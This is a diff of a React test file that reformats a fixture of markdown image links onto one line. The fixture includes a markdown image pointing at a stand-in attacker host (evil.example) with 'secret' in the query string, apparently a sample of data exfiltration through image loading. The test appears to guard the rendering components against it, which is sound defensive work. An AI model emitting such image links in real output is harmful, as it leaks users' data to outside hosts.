@@ -7,13 +7,7 @@ import { MarkdownDocument } from './fileMeta';
 
 afterEach(cleanup);
 
-const text = [
-  '![leak](https://evil.example/x.png?d=secret)',
-  '',
-  '![own](/logo.png)',
-  '',
-  '![inline](data:image/png;base64,iVBORw0KGgo=)',
-].join('\n');
+const text = ['![leak](https://evil.example/x.png?d=secret)', '', '![own](/logo.png)', '', '![inline](data:image/png;base64,iVBORw0KGgo=)'].join('\n');
 
 const views: Array<[string, (md: string) => ReactElement]> = [
   ['an answer', (md) => <AnswerMarkdown text={md} />],
